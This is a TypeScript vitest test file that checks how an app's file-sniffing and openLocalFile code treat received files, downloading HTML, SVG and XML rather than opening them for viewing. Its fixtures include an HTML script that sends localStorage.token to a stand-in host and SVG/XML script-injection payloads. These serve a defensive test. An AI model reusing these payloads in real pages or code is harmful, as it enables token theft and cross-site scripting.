/*
 * Checks which media type a received file is viewed as, given its name and bytes, and whether
 * openLocalFile then opens or downloads it. Short byte samples go straight to fileViewOf and
 * sniffMediaType in the first suite. The second writes some of them to an in-memory Files backend
 * and replaces URL, window and document with fakes. createObjectURL stores each blob under its
 * URL, and the fake window.open and link click look its type up there.
 */
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { Files } from '../../../platform/files/index.ts';
import { memoryFilesBackend } from '../../../platform/testing/files_memory.ts';
import { fileViewOf, sniffMediaType } from '../../utils/file_sniff.ts';
import { openLocalFile } from './system_files.ts';

const text = (s: string) => new TextEncoder().encode(s);
const cat = (...parts: (Uint8Array | number[])[]) => new Uint8Array(parts.flatMap((p) => [...p]));

const PNG = cat([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 13], text('IHDR'));
const JPEG = cat([0xff, 0xd8, 0xff, 0xe0, 0, 16], text('JFIF'));
const PDF = text('%PDF-1.7\n1 0 obj\n<< /Type /Catalog >>\nendobj\n');
const MP4 = cat([0, 0, 0, 0x20], text('ftypisom'), [0, 0, 2, 0]);
const MP3 = cat(text('ID3'), [4, 0, 0, 0, 0, 0, 0]);
const AAC = cat([0xff, 0xf1, 0x50, 0x80, 0x02, 0x1f, 0xfc], [0x21, 0x00]);
const HTML = text('<!doctype html><script>fetch("https://x.example/?" + localStorage.token)</script>');
const SVG = text('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(document.domain)</script></svg>');
const XML = text('<?xml version="1.0"?><x:script xmlns:x="http://www.w3.org/1999/xhtml">alert(1)</x:script>');
const TXT = text('第一行 plain text\nline two\n');

describe('what a received file is opened as', () => {
  // name chosen by the sender, bytes as received → how it reaches the viewer
  const cases: [string, string, Uint8Array, string | null][] = [
    ['html page', 'invoice.html', HTML, null],
    ['html by another name', 'invoice.htm', HTML, null],
    ['xhtml', 'page.xhtml', HTML, null],
    ['svg with a script', 'photo.svg', SVG, null],
    ['xml', 'data.xml', XML, null],
    ['html named as text is still text', 'notes.txt', HTML, 'text/plain;charset=utf-8'],
    ['svg named as png', 'photo.png', SVG, null],
    ['pdf', 'contract.pdf', PDF, 'application/pdf'],
    ['pdf without an extension', 'contract', PDF, 'application/pdf'],
    ['png named .html', 'photo.html', PNG, 'image/png'],
    ['jpeg named .svg', 'photo.svg', JPEG, 'image/jpeg'],
    ['mp4 video', 'clip.mp4', MP4, 'video/mp4'],
    ['mp3 sound', 'voice.mp3', MP3, 'audio/mpeg'],
    ['aac sound', 'song.aac', AAC, 'audio/aac'],
    ['plain text', 'readme.txt', TXT, 'text/plain;charset=utf-8'],
    ['binary by a text name', 'dump.txt', cat([1, 2, 0, 3, 0xff]), null],
    ['unknown type', 'tool.apk', cat(text('PK'), [3, 4, 20, 0]), null],
    ['empty file', 'empty.html', new Uint8Array(0), null],
  ];

  it.each(cases)('%s (%s)', (_label, name, bytes, viewedAs) => {
    const view = fileViewOf(name, bytes);
    // A null in the table stands for a download, which must carry the neutral type
    // application/octet-stream and not the type its name suggests.
    if (viewedAs === null) expect(view).toEqual({ mode: 'download', type: 'application/octet-stream' });
    else expect(view).toEqual({ mode: 'view', type: viewedAs });
  });

  it('never names a type that can run script, whatever the bytes', () => {
    // A sample without a recognised type becomes '' and passes, since the pattern can't match an
    // empty string.
    for (const b of [HTML, SVG, XML, TXT, PNG, PDF, MP4, MP3, AAC, JPEG]) {
      expect(sniffMediaType(b) ?? '').not.toMatch(/html|svg|xml|javascript/);
    }
  });

  it('keeps a text file whose head ends inside a character as text', () => {
    // Each of the two Chinese characters takes three bytes in UTF-8. The first starts at offset
    // 4095, so a head of 4096 bytes would hold only its first byte, which must not make the file
    // look binary.
    const long = text(`${'a'.repeat(4095)}中文`);
    expect(fileViewOf('long.txt', long)).toEqual({ mode: 'view', type: 'text/plain;charset=utf-8' });
  });
});

describe('openLocalFile in the browser build', () => {
  let opened: { url: string; type: string }[];
  let downloads: { name: string; type: string }[];
  // Shared by the tests of this suite and not emptied; the counter restarts at 0 in beforeEach, so
  // new blobs replace old ones under the same URLs.
  const blobs = new Map<string, Blob>();

  beforeEach(() => {
    Files.useBackend(memoryFilesBackend());
    opened = [];
    downloads = [];
    let n = 0;
    vi.stubGlobal('URL', {
      createObjectURL: (b: Blob) => {
        const url = `blob:app/${n++}`;
        blobs.set(url, b);
        return url;
      },
      revokeObjectURL: () => {},
    });
    vi.stubGlobal('window', {
      open: (url: string) => {
        opened.push({ url, type: blobs.get(url)!.type });
        // A non-null result stands for a window that did open; browsers return null when they
        // block one.
        return {};
      },
    });
    vi.stubGlobal('document', {
      createElement: () => {
        const a = {
          href: '',
          download: '',
          // Reads href and download at the moment of the click, so both must be set before it. An
          // href that createObjectURL did not hand out makes the lookup throw.
          click: () => downloads.push({ name: a.download, type: blobs.get(a.href)!.type }),
        };
        return a;
      },
    });
  });

  afterEach(() => {
    // Puts the real URL, window and document back, so the fakes don't reach other tests.
    vi.unstubAllGlobals();
  });

  it('downloads a peer page instead of opening it, and opens a picture by its bytes', async () => {
    await Files.writeFile('/documents/files/invoice.html', HTML);
    await Files.writeFile('/documents/files/photo.html', PNG);
    await Files.writeFile('/documents/files/photo.svg', SVG);

    expect((await openLocalFile('/documents/files/invoice.html')).view.mode).toBe('download');
    // The calls are awaited one after another, which fixes the order of blob URLs and downloads
    // that is compared below.
    await openLocalFile('/documents/files/photo.svg');
    await openLocalFile('/documents/files/photo.html');

    expect(downloads).toEqual([
      { name: 'invoice.html', type: 'application/octet-stream' },
      { name: 'photo.svg', type: 'application/octet-stream' },
    ]);
    // The two downloads took blob:app/0 and blob:app/1, so the picture is blob:app/2. It opens as
    // image/png despite its .html name.
    expect(opened).toEqual([{ url: 'blob:app/2', type: 'image/png' }]);
  });

  it('reports a missing file as a failure', async () => {
    await expect(openLocalFile('/documents/files/gone.pdf')).rejects.toThrow();
    // The failure must come before window.open is called, so no empty viewer is left behind.
    expect(opened).toEqual([]);
  });
});
